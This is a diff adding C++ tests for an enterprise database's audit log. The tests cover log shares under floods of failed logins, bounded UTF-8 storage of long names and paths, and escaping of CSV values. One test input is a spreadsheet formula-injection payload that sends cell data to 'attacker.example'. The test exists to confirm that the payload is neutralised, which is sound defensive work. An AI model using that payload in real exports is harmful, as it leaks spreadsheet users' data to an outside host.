@@ -8,6 +8,7 @@
 #include <thread>
 
 #include "common/files.h"
+#include "common/text.h"
 #include "enterprise/roles.h"
 #include "support/test_env.h"
 
@@ -94,6 +95,9 @@ TEST_F(EnterpriseDbTest, BootstrapPasswordComesFromArgumentThenSettingThenDefaul
       {std::nullopt, "", "kelpo"},  // an empty setting counts as unset
       {"given", "from-env", "given"},
       {"", "from-env", "from-env"},  // an empty argument is no argument
+      {std::nullopt, " \t", "kelpo"},  // nor is a blank one, anyone could type it
+      {" ", "from-env", "from-env"},
+      {" pw ", std::nullopt, " pw "},  // a password keeps its blanks
   };
   for (const Case& c : cases) {
     TempDir dir("zirn-ent-boot-");
@@ -409,6 +413,116 @@ TEST_F(EnterpriseDbTest, AFullLogKeepsTheAdminsChanges) {
   EXPECT_EQ(count("SELECT MIN(CAST(detail AS INTEGER)) FROM audit_log WHERE action = 'seed'"), 2);
 }
 
+// Rows without a login (refused for want of one, or failed logins) each
+// keep to their share of the log, the oldest going first, however many
+// addresses send them; other rows are not counted against it.
+TEST_F(EnterpriseDbTest, RowsWithoutALoginKeepToTheirShare) {
+  const std::size_t sent = AUDIT_SHARE_WITHOUT_LOGIN + 10;
+  for (std::size_t idx = 0; idx < sent; ++idx) {
+    const std::string ip = "10." + std::to_string(idx % 250) + "." + std::to_string(idx / 250 % 250) + ".1";
+    db().log_audit(row("unauthorized", "", "GET /search", "", ip));
+    db().log_audit(row("login", "/admin/login", "failed", "guess-" + std::to_string(idx), ip));
+    if (idx % 1000 == 0) db().log_audit(row("GET /search", "/search", "status=200", "ann", "::1"));
+  }
+  db().flush();
+  const auto share = static_cast<std::int64_t>(AUDIT_SHARE_WITHOUT_LOGIN);
+  EXPECT_EQ(count("SELECT COUNT(*) FROM audit_log WHERE action = 'unauthorized'"), share);
+  EXPECT_EQ(count("SELECT COUNT(*) FROM audit_log WHERE action = 'login'"), share);
+  EXPECT_EQ(count("SELECT COUNT(*) FROM audit_log WHERE username = 'ann'"), static_cast<std::int64_t>(sent / 1000 + 1));
+  EXPECT_EQ(count("SELECT COUNT(*) FROM audit_log WHERE username GLOB 'guess-?'"), 0);  // the oldest ten went
+  EXPECT_EQ(db().query_audit("login", std::nullopt, 1, 0).front().username, "guess-" + std::to_string(sent - 1));
+}
+
+// A full log drops rows without a login first, then failed logins: a flood
+// of either pushes out no signed-in caller's row and no login of a user.
+TEST_F(EnterpriseDbTest, AFullLogDropsRowsWithoutALoginFirst) {
+  db();
+  struct Seeded {
+    const char* action;
+    const char* user_id;
+    std::size_t rows;
+  };
+  const std::size_t few = 5;
+  const std::size_t signed_in = AUDIT_MAX_ENTRIES - 1 - 4 * few;
+  const Seeded oldest_first[] = {
+      {"unauthorized", "", few},
+      {"login", "", few},  // failed: no user
+      {"login", "user_1", few},
+      {"POST /admin/users", "user_1", few},
+      {"GET /search", "user_2", signed_in},
+  };
+  {
+    Database raw(dir_.path() / "enterprise.db");
+    Transaction tx(raw);
+    Statement insert =
+        raw.prepare("INSERT INTO audit_log (timestamp, action, user_id, detail) VALUES ('t', ?, ?, 'status=200')");
+    for (const Seeded& kind : oldest_first) {
+      for (std::size_t idx = 0; idx < kind.rows; ++idx) {
+        insert.bind(1, kind.action).bind(2, kind.user_id).run();
+        insert.reset();
+      }
+    }
+    tx.commit();
+  }
+  reopen();
+  auto rows_of = [&](const std::string& action, const std::string& user_id) {
+    return count("SELECT COUNT(*) FROM audit_log WHERE action = '" + action + "' AND user_id = '" + user_id + "'");
+  };
+  auto expect_users_rows_kept = [&](const char* when) {
+    EXPECT_EQ(db().get_enterprise_stats().audit_entries, static_cast<std::int64_t>(AUDIT_MAX_ENTRIES)) << when;
+    EXPECT_EQ(rows_of("GET /search", "user_2"), static_cast<std::int64_t>(signed_in)) << when;
+    EXPECT_EQ(rows_of("login", "user_1"), static_cast<std::int64_t>(few)) << when;
+    EXPECT_EQ(rows_of("POST /admin/users", "user_1"), static_cast<std::int64_t>(few)) << when;
+  };
+  // Guessed keys from many addresses.
+  const std::size_t junk = 1000;
+  for (std::size_t idx = 0; idx < junk; ++idx) {
+    db().log_audit(row("unauthorized", "", "GET /search", "", "10.0." + std::to_string(idx % 250) + ".1"));
+  }
+  db().flush();
+  expect_users_rows_kept("after guessed keys");
+  EXPECT_EQ(rows_of("login", ""), static_cast<std::int64_t>(few));
+  // What room is left holds the newest junk.
+  EXPECT_EQ(rows_of("unauthorized", ""), static_cast<std::int64_t>(1 + few));
+  EXPECT_EQ(db().query_audit("unauthorized", std::nullopt, 1, 0).front().ip,
+            "10.0." + std::to_string((junk - 1) % 250) + ".1");
+
+  // Failed logins go next, and only after the other junk.
+  for (std::size_t idx = 0; idx < 100; ++idx) {
+    db().log_audit(row("login", "/admin/login", "failed", "guess-" + std::to_string(idx), "10.0.0.9"));
+  }
+  db().flush();
+  expect_users_rows_kept("after failed logins");
+  EXPECT_EQ(rows_of("unauthorized", ""), 0);
+  EXPECT_EQ(rows_of("login", ""), static_cast<std::int64_t>(1 + 2 * few));
+  EXPECT_EQ(db().query_audit("login", std::nullopt, 1, 0).front().username, "guess-99");
+}
+
+// Anyone may send a login name or a path: a row keeps a bounded part of
+// each, cut by code points and marked, and never invalid UTF-8.
+TEST_F(EnterpriseDbTest, ARowStoresABoundedPartOfEachText) {
+  const std::string long_name(20u << 20, 'n');
+  std::string accented;
+  for (std::size_t idx = 0; idx < AUDIT_NAME_MAX_CODE_POINTS + 5; ++idx) accented += "é";
+  const std::string long_path = "GET /" + std::string(50000, 'p');
+  db().log_audit(row("login", "/admin/login", "failed", long_name, "10.0.0.1"));
+  db().log_audit(row("login", "/admin/login", "failed", accented, "10.0.0.1"));
+  db().log_audit(row("unauthorized", "", long_path, "", "10.0.0.1"));
+  db().log_audit(row("unauthorized", "", "GET /\xff\xfe", std::string(AUDIT_NAME_MAX_CODE_POINTS, 'a'), "10.0.0.1"));
+  std::vector<AuditEntry> rows = db().query_audit();
+  ASSERT_EQ(rows.size(), 4u);
+  EXPECT_EQ(rows[3].username, std::string(AUDIT_NAME_MAX_CODE_POINTS - 1, 'n') + "…");
+  EXPECT_EQ(code_point_count(rows[2].username), AUDIT_NAME_MAX_CODE_POINTS);
+  EXPECT_TRUE(rows[2].username.ends_with("éé…")) << rows[2].username;
+  EXPECT_EQ(code_point_count(rows[1].detail), AUDIT_TEXT_MAX_CODE_POINTS);
+  EXPECT_TRUE(rows[1].detail.starts_with("GET /ppp"));
+  EXPECT_EQ(rows[0].detail, "GET /\xef\xbf\xbd\xef\xbf\xbd");  // repaired, not cut
+  EXPECT_EQ(rows[0].username, std::string(AUDIT_NAME_MAX_CODE_POINTS, 'a'));  // at the bound: whole
+  std::error_code no_wal;
+  const std::uintmax_t wal = fs::file_size(dir_.path() / "enterprise.db-wal", no_wal);
+  EXPECT_LT(fs::file_size(dir_.path() / "enterprise.db") + (no_wal ? 0 : wal), 1u << 20);
+}
+
 // Rows a failed write loses are not lost from view: a later batch writes
 // their count, with the database's reason.
 TEST_F(EnterpriseDbTest, RowsAFailedWriteLosesAreCountedInALaterRow) {
@@ -464,8 +578,8 @@ TEST(AuditDropsRows, NameTheBusiestAddressesAndTheLosses) {
   EXPECT_EQ(rows[0].resource, "unauthorized");
   // By count, most first, ties by address; five named.
   EXPECT_EQ(rows[0].detail,
-            "14 'unauthorized' rows not written one by one (over the limit per address); by address: "
-            "10.0.0.2 3, 10.0.0.5 3, 10.0.0.1 2, 10.0.0.4 2, 10.0.0.6 2");
+            "14 'unauthorized' rows not written one by one (over the limit per address or of all addresses); "
+            "by address: 10.0.0.2 3, 10.0.0.5 3, 10.0.0.1 2, 10.0.0.4 2, 10.0.0.6 2");
   EXPECT_EQ(rows[0].ip, "10.0.0.2");
   EXPECT_EQ(rows[1].detail, "4 rows lost: the database refused their write (disk I/O error)");
 }
@@ -502,6 +616,36 @@ TEST(AuditDropsRows, ACallersFloodIsOneRowWhateverItAsks) {
                             "'other requests' " + std::to_string(lumped) +
                                 ", 'GET /nowhere-1' 1, 'GET /nowhere-101' 1, 'GET /nowhere-103' 1; by address: "
                                 "127.0.0.1 200, 10.0.0.9 1");
+}
+
+// A value that a spreadsheet would run as a formula gets a leading "'", so
+// it shows as the text it is; other values are as they were.
+TEST(AuditCsv, NoValueRunsAsAFormula) {
+  struct Case {
+    std::string value;
+    std::string cell;
+  };
+  const Case cases[] = {
+      {"=HYPERLINK(\"http://attacker.example/?\"&A1,\"open\")",
+       "\"'=HYPERLINK(\"\"http://attacker.example/?\"\"&A1,\"\"open\"\")\""},
+      {"+1+1", "\"'+1+1\""},
+      {"-2+3", "\"'-2+3\""},
+      {"@SUM(A1:A9)", "\"'@SUM(A1:A9)\""},
+      {"\t=1", "\"'\t=1\""},
+      {"\r=1", "\"'\r=1\""},
+      {"\n=1", "\"'\n=1\""},
+      {"  =1", "\"'  =1\""},
+      {"ann", "\"ann\""},
+      {"a=b", "\"a=b\""},
+      {"'quoted", "\"'quoted\""},
+      {"", "\"\""},
+  };
+  for (const Case& c : cases) {
+    AuditEntry entry{"t", "", "", c.value, "login", "/admin/login", "failed", "::1"};
+    const std::string csv = audit_csv({entry});
+    const std::string line = csv.substr(csv.find('\n') + 1);
+    EXPECT_EQ(line, "\"t\",\"\",\"\"," + c.cell + ",\"login\",\"/admin/login\",\"failed\",\"::1\"") << c.value;
+  }
 }
 
 TEST(AuditCsv, QuotesEveryValueAndKeepsLineBreaksInside) {
